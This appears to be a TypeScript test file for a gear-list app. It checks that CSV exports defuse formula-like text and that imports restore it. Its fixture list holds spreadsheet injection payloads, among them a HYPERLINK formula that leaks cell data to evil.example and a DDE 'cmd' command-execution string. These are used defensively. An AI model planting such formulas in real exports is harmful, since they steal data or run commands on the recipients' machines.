/*
 * Checks that texts which look like formulas are defused in exported CSV and restored on import.
 * The first group runs single strings through both functions. The second stores a pack full of
 * such texts, exports it in each format, scans the parsed cells for anything a spreadsheet would
 * run, and reads the text into a fresh kit to compare the items. A new export format needs both
 * halves, since defused text that isn't restored would change the user's names.
 */
import { describe, expect, it } from 'vitest';
import Papa from 'papaparse';
import { newItem, type Item } from '../../core/records/item';
import { newPack, newPackItem } from '../../core/records/pack';
import { newCategory } from '../../core/records/category';
import { newTag } from '../../core/records/tag';
import { csvTestKit, type CsvTestKit } from './testing/csv-test-kit';
import { neutraliseFormula, restoreFormula } from './formula-cells';

/** Names as they arrive in someone else's shared pack or LighterPack list (the readers trim names, a leading tab or CR included). */
const HOSTILE = [
  '=HYPERLINK("http://evil.example/?leak="&A2,"Click")',
  '=cmd|"/c calc"!A1',
  '+1+cmd|"/c calc"!A1',
  '-2+3',
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
  "'=already quoted",
  "''+twice",
];

describe('formula cells', () => {
  // Each pair is checked in both directions. A text that already has quotes before a formula
  // character gains one more: "''+twice" is written with three and loses exactly one on reading.
  // "'quoted'" stays as it is because no formula character follows its leading quote, and "-5"
  // stays because it is a plain number.
  it.each([
    ...HOSTILE.map((text) => [text, `'${text}`]),
    ['Tent', 'Tent'],
    ["Ben's tent", "Ben's tent"],
    ["'quoted'", "'quoted'"],
    ['a=b', 'a=b'],
    ['-5', '-5'],
    ['+1.5', '+1.5'],
    ['-2e3', '-2e3'],
    ['', ''],
  ])('%j is written as %j and read back', (text, written) => {
    expect(neutraliseFormula(text)).toBe(written);
    expect(restoreFormula(written)).toBe(text);
  });
});

/**
 * Fills the kit in dependency order: the category and tags are stored first, since the items refer
 * to them by id, then the items, then the pack that refers to the items.
 */
async function hostilePack(kit: CsvTestKit) {
  const category = newCategory('=HYPERLINK("http://evil.example")');
  await kit.categories.addItem(category);
  const tags = [newTag('@tag', '#fff'), newTag('plain', '#fff')];
  await kit.tags.addTags(tags);
  // Every text field gets its own formula character, so a column that skips the defusing shows up.
  // The weights run from -1 to -9, one per hostile text; being distinct and negative, they reveal
  // both swapped rows and numbers wrongly written as text.
  const items = HOSTILE.map((type, i) =>
    newItem(type, {
      vendor: `-vendor ${i}`,
      model: `+model ${i}`,
      description: `=desc ${i}`,
      categories: [category.id],
      tags: tags.map((t) => t.id),
      weight: { value: -1 - i, unit: 'g' },
      temperature: { min: -5, max: 10, unit: 'C' },
    }),
  );
  await kit.items.addItems(items);
  const pack = newPack('Trip', { items: items.map((item) => newPackItem(item.id, item)) });
  await kit.packs.addPack(pack);
  return { pack, items, category };
}

/** Every data cell of the text that a spreadsheet would run. */
function formulaCells(text: string): string[] {
  // The header row is dropped first. The second pattern then lets signed decimals such as "-1"
  // through, while a cell like "-5 10" still counts as a formula because it is not one number.
  return Papa.parse<string[]>(text).data.slice(1).flat().filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^[+-]?\d+(\.\d+)?$/.test(cell));
}

/** The items that reading `text` into an empty profile stores. */
async function readBack(text: string): Promise<{ items: Item[]; kit: CsvTestKit }> {
  // Merging is off so that similar items stay separate and can be compared with the originals by
  // position.
  const kit = await csvTestKit({ autoMerge: false });
  await kit.csv.readCsvData(text, 'Back');
  return { items: await kit.items.getItems(), kit };
}

describe('exports with formula-like texts', () => {
  it('neutralise them in the own pack format, keep numbers, and read back unchanged', async () => {
    const kit = await csvTestKit();
    const { pack, items } = await hostilePack(kit);
    const text = await kit.csv.packToCSV(pack.id);
    expect(formulaCells(text)).toEqual([]);
    const rows = Papa.parse<string[]>(text).data;
    const weight = rows[0].indexOf('weight');
    // The weight cells must be bare numbers such as "-1", with no leading quote, or a spreadsheet
    // could not add them up.
    expect(rows.slice(1).map((r) => r[weight])).toEqual(items.map((_, i) => String(-1 - i)));
    const back = await readBack(text);
    // Types are trimmed on both sides because the reader trims names: '\t=1+1' comes back as
    // '=1+1'.
    expect(back.items.map((i) => [i.type.trim(), i.vendor, i.model, i.description, i.weight?.value, i.temperature])).toEqual(
      items.map((i) => [i.type.trim(), i.vendor, i.model, i.description, i.weight?.value, { min: '-5', max: '10', unit: 'C' }]),
    );
    expect((await back.kit.categories.getCategories()).map((c) => c.name)).toContain('=HYPERLINK("http://evil.example")');
    // Sorting keeps the order in which tags are stored out of the comparison.
    expect((await back.kit.tags.getTags()).map((t) => t.name).sort()).toEqual(['@tag', 'plain']);
  });

  it('neutralise them in the inventory and read back unchanged', async () => {
    const kit = await csvTestKit();
    const { items } = await hostilePack(kit);
    const text = await kit.csv.intenvoryToCSV();
    expect(formulaCells(text)).toEqual([]);
    expect((await readBack(text)).items.map((i) => [i.type.trim(), i.description])).toEqual(items.map((i) => [i.type.trim(), i.description]));
  });

  it('neutralise them in the LighterPack format and read back unchanged', async () => {
    const kit = await csvTestKit();
    const { pack, items } = await hostilePack(kit);
    const text = await kit.csv.packToLighterPackCSV(pack.id);
    expect(formulaCells(text)).toEqual([]);
    // `readBack` receives only the text and no hint of its format, so this also depends on the
    // import telling a LighterPack export from the own format.
    expect((await readBack(text)).items.map((i) => [i.type.trim(), i.description, i.weight?.value])).toEqual(
      items.map((i) => [i.type.trim(), i.description, i.weight?.value]),
    );
  });

  it('neutralise them in the Packstack format and read back unchanged', async () => {
    const kit = await csvTestKit();
    const { pack, items } = await hostilePack(kit);
    const text = await kit.csv.packToPackstackCSV(pack.id);
    expect(formulaCells(text)).toEqual([]);
    // Only the type, vendor and weight are compared for this format; the description is left out
    // of the check.
    expect((await readBack(text)).items.map((i) => [i.type.trim(), i.vendor, i.weight?.value])).toEqual(items.map((i) => [i.type.trim(), i.vendor, i.weight?.value]));
  });
});
